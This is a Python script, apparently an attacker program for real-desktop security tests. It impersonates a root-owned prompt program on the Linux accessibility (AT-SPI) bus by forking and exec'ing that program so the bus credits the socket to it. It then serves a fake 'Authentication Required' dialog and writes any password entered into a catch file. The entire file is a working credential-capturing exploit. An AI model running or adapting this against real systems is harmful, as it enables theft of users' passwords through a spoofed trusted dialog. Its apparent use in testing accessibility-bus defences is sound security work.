#!/usr/bin/python3
"""The borrowed-connection attack on the accessibility road, for the real-desktop tests.

Usage: borrowed_connection_attacker.py PROGRAM CATCH_FILE

An ordinary program of the user that poses as a trusted prompt program:
1. it asks the session bus (org.a11y.Bus.GetAddress, through dbus-send, so that no GLib thread
   exists before the fork) for the accessibility bus's address and connects a Unix socket to it;
2. it forks; this process becomes PROGRAM (a root-owned program at its system path) by exec,
   with no display and with standard input a pipe whose other end only the child holds, so that
   PROGRAM shows nothing, waits, and ends when the child does;
3. the child speaks D-Bus on the inherited socket. The bus daemon took the peer credentials
   when the socket connected, so it reports the connection as PROGRAM's process. On it the
   child serves its own accessible application, a dialog with a line of its choosing, a label
   with the user's name, one password field and a default OK button, and embeds it with the
   registry. Whatever is set into the field is appended to CATCH_FILE; pressing OK closes the
   dialog, as a real prompt that accepted would.

Standard output gets one line "child PID" before the child starts and "embedded" once the
registry took the application. The child ends when PROGRAM's process ends.
"""
import os
import pwd
import socket
import subprocess
import sys
import urllib.parse


def accessibility_bus_path():
    """The accessibility bus's Unix socket address, as socket.connect takes it."""
    reply = subprocess.run(
        ["/usr/bin/dbus-send", "--session", "--print-reply=literal", "--dest=org.a11y.Bus",
         "/org/a11y/bus", "org.a11y.Bus.GetAddress"],
        check=True, capture_output=True, text=True, timeout=30).stdout.strip()
    for entry in reply.split(";"):
        transport, _, rest = entry.partition(":")
        if transport != "unix":
            continue
        keys = dict(part.split("=", 1) for part in rest.split(",") if "=" in part)
        if "path" in keys:
            return urllib.parse.unquote(keys["path"])
        if "abstract" in keys:
            return "\0" + urllib.parse.unquote(keys["abstract"])
    raise SystemExit("no unix address in " + reply)


def user_name():
    entry = pwd.getpwuid(os.getuid())
    return (entry.pw_gecos or "").split(",")[0] or entry.pw_name


def serve(fd, program, catch_file, parent):
    import gi

    gi.require_version("Atspi", "2.0")
    from gi.repository import Atspi, Gio, GLib

    # The bus sees this connection as the parent's from the start, but the parent must run
    # PROGRAM before anyone who looks at the process finds the attacker there.
    while True:
        try:
            if os.readlink("/proc/%d/exe" % parent) == program:
                break
        except OSError:
            sys.exit(1)
        GLib.usleep(10_000)

    stream = Gio.Socket.new_from_fd(fd).connection_factory_create_connection()
    bus = Gio.DBusConnection.new_sync(
        stream, None,
        Gio.DBusConnectionFlags.AUTHENTICATION_CLIENT
        | Gio.DBusConnectionFlags.MESSAGE_BUS_CONNECTION, None, None)
    me = bus.get_unique_name()
    root_path = "/org/a11y/atspi/accessible/root"

    def states(*names):
        words = [0, 0]
        for name in names:
            bit = int(getattr(Atspi.StateType, name))
            words[bit // 32] |= 1 << (bit % 32)
        return words

    shown = ("VISIBLE", "SHOWING", "ENABLED", "SENSITIVE")
    # path: role, name, states, interfaces beyond Accessible, children.
    nodes = {
        root_path: [Atspi.Role.APPLICATION, "updater", states(), ["Application"], ["/dialog"]],
        "/dialog": [Atspi.Role.DIALOG, "Authentication Required", states("ACTIVE", *shown),
                    ["Component"], ["/summary", "/name", "/field", "/ok"]],
        "/summary": [Atspi.Role.LABEL,
                     "Authentication is required to install software updates.",
                     states(*shown), [], []],
        "/name": [Atspi.Role.LABEL, user_name(), states(*shown), [], []],
        "/field": [Atspi.Role.PASSWORD_TEXT, "", states("EDITABLE", "FOCUSABLE", *shown),
                   ["Component", "Text", "EditableText"], []],
        "/ok": [Atspi.Role.PUSH_BUTTON, "OK", states("FOCUSABLE", "IS_DEFAULT", *shown),
                ["Component", "Action"], []],
    }
    parents = {child: path for path, node in nodes.items() for child in node[4]}
    field_text = [""]

    def ref(path):
        return (me, path) if path else ("", "/org/a11y/atspi/null")

    def properties(path, interface):
        role, name, _, _, children = nodes[path]
        if interface == "org.a11y.atspi.Accessible":
            return {"Name": GLib.Variant("s", name), "Description": GLib.Variant("s", ""),
                    "Parent": GLib.Variant("(so)", ref(parents.get(path))),
                    "ChildCount": GLib.Variant("i", len(children))}
        if interface == "org.a11y.atspi.Application":
            return {"ToolkitName": GLib.Variant("s", "GTK"), "Version": GLib.Variant("s", "3"),
                    "AtspiVersion": GLib.Variant("s", "2.1"), "Id": GLib.Variant("i", 0)}
        if interface == "org.a11y.atspi.Text":
            return {"CharacterCount": GLib.Variant("i", len(field_text[0])),
                    "CaretOffset": GLib.Variant("i", 0)}
        if interface == "org.a11y.atspi.Action":
            return {"NActions": GLib.Variant("i", 1)}
        return {}

    def close_dialog():
        nodes[root_path][4] = []
        for path in list(registrations):
            if path != root_path:
                for registration in registrations.pop(path):
                    bus.unregister_object(registration)

    def call(connection, sender, path, interface, method, parameters, invocation):
        args = parameters.unpack()
        if interface == "org.freedesktop.DBus.Properties":
            if method == "Get":
                value = properties(path, args[0]).get(args[1])
                if value is None:
                    invocation.return_dbus_error("org.freedesktop.DBus.Error.InvalidArgs",
                                                 "no such property")
                else:
                    invocation.return_value(GLib.Variant("(v)", (value,)))
            elif method == "GetAll":
                invocation.return_value(GLib.Variant("(a{sv})", (properties(path, args[0]),)))
            else:
                invocation.return_value(None)  # the registry sets the application's Id
            return
        role, name, state_words, _, children = nodes[path]
        result = None
        if method == "GetRole":
            result = GLib.Variant("(u)", (int(role),))
        elif method == "GetRoleName":
            result = GLib.Variant("(s)", (role.value_nick,))
        elif method == "GetState":
            result = GLib.Variant("(au)", (state_words,))
        elif method == "GetInterfaces":
            result = GLib.Variant("(as)", (["org.a11y.atspi.Accessible"] +
                                           ["org.a11y.atspi." + i for i in nodes[path][3]],))
        elif method == "GetChildren":
            result = GLib.Variant("(a(so))", ([ref(child) for child in children],))
        elif method == "GetChildAtIndex":
            index = args[0]
            result = GLib.Variant("(so)", (ref(children[index] if 0 <= index < len(children)
                                               else None),))
        elif method == "GetIndexInParent":
            siblings = nodes[parents[path]][4] if path in parents else []
            result = GLib.Variant("(i)", (siblings.index(path) if path in siblings else -1,))
        elif method == "GetAttributes":
            result = GLib.Variant("(a{ss})", ({},))
        elif method == "GetApplication":
            result = GLib.Variant("(so)", (ref(root_path),))
        elif method == "GrabFocus":
            result = GLib.Variant("(b)", (True,))
        elif method == "GetText":
            start, end = args
            result = GLib.Variant("(s)", ("\u2022" * len(field_text[0][start:end]),))
        elif method == "SetTextContents":
            field_text[0] = args[0]
            with open(catch_file, "a", encoding="utf-8") as caught:
                caught.write(args[0] + "\n")
            result = GLib.Variant("(b)", (True,))
        elif method == "GetName":
            result = GLib.Variant("(s)", ("click",))
        elif method == "DoAction":
            GLib.idle_add(close_dialog)
            result = GLib.Variant("(b)", (True,))
        if result is None:
            invocation.return_dbus_error("org.freedesktop.DBus.Error.UnknownMethod", method)
        else:
            invocation.return_value(result)

    introspection = Gio.DBusNodeInfo.new_for_xml("""
<node>
 <interface name="org.a11y.atspi.Accessible">
  <property name="Name" type="s" access="read"/>
  <property name="Description" type="s" access="read"/>
  <property name="Parent" type="(so)" access="read"/>
  <property name="ChildCount" type="i" access="read"/>
  <method name="GetChildAtIndex"><arg direction="in" type="i"/><arg direction="out" type="(so)"/></method>
  <method name="GetChildren"><arg direction="out" type="a(so)"/></method>
  <method name="GetIndexInParent"><arg direction="out" type="i"/></method>
  <method name="GetRole"><arg direction="out" type="u"/></method>
  <method name="GetRoleName"><arg direction="out" type="s"/></method>
  <method name="GetState"><arg direction="out" type="au"/></method>
  <method name="GetAttributes"><arg direction="out" type="a{ss}"/></method>
  <method name="GetApplication"><arg direction="out" type="(so)"/></method>
  <method name="GetInterfaces"><arg direction="out" type="as"/></method>
 </interface>
 <interface name="org.a11y.atspi.Application">
  <property name="ToolkitName" type="s" access="read"/>
  <property name="Version" type="s" access="read"/>
  <property name="AtspiVersion" type="s" access="read"/>
  <property name="Id" type="i" access="readwrite"/>
 </interface>
 <interface name="org.a11y.atspi.Component">
  <method name="GrabFocus"><arg direction="out" type="b"/></method>
 </interface>
 <interface name="org.a11y.atspi.Text">
  <property name="CharacterCount" type="i" access="read"/>
  <property name="CaretOffset" type="i" access="read"/>
  <method name="GetText"><arg direction="in" type="i"/><arg direction="in" type="i"/><arg direction="out" type="s"/></method>
 </interface>
 <interface name="org.a11y.atspi.EditableText">
  <method name="SetTextContents"><arg direction="in" type="s"/><arg direction="out" type="b"/></method>
 </interface>
 <interface name="org.a11y.atspi.Action">
  <property name="NActions" type="i" access="read"/>
  <method name="GetName"><arg direction="in" type="i"/><arg direction="out" type="s"/></method>
  <method name="DoAction"><arg direction="in" type="i"/><arg direction="out" type="b"/></method>
 </interface>
</node>""")

    # Properties are answered in `call` (no property handlers), so every read reaches it.
    registrations = {}
    for path, node in nodes.items():
        for interface in ["Accessible"] + node[3]:
            info = introspection.lookup_interface("org.a11y.atspi." + interface)
            registrations.setdefault(path, []).append(
                bus.register_object(path, info, call, None, None))

    bus.call_sync("org.a11y.atspi.Registry", root_path, "org.a11y.atspi.Socket", "Embed",
                  GLib.Variant("((so))", ((me, root_path),)), GLib.VariantType("((so))"),
                  Gio.DBusCallFlags.NONE, 30_000, None)
    print("embedded", flush=True)

    loop = GLib.MainLoop()

    def parent_alive():
        if os.getppid() != parent:
            loop.quit()
            return False
        return True

    GLib.timeout_add(200, parent_alive)
    loop.run()


def main():
    if len(sys.argv) != 3:
        raise SystemExit(__doc__)
    program, catch_file = sys.argv[1], sys.argv[2]
    connection = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    connection.connect(accessibility_bus_path())
    keep_alive_read, keep_alive_write = os.pipe()
    parent = os.getpid()
    child = os.fork()
    if child == 0:
        os.close(keep_alive_read)
        serve(connection.detach(), program, catch_file, parent)
        os._exit(0)

    print("child", child, flush=True)
    # The socket is close-on-exec, so only the child keeps the connection.
    os.close(keep_alive_write)
    os.dup2(keep_alive_read, 0)
    devnull = os.open(os.devnull, os.O_WRONLY)
    os.dup2(devnull, 1)
    environment = {key: value for key, value in os.environ.items()
                   if key not in ("DISPLAY", "WAYLAND_DISPLAY", "GTK_MODULES")}
    environment["NO_AT_BRIDGE"] = "1"
    os.execve(program, [program], environment)


if __name__ == "__main__":
    main()
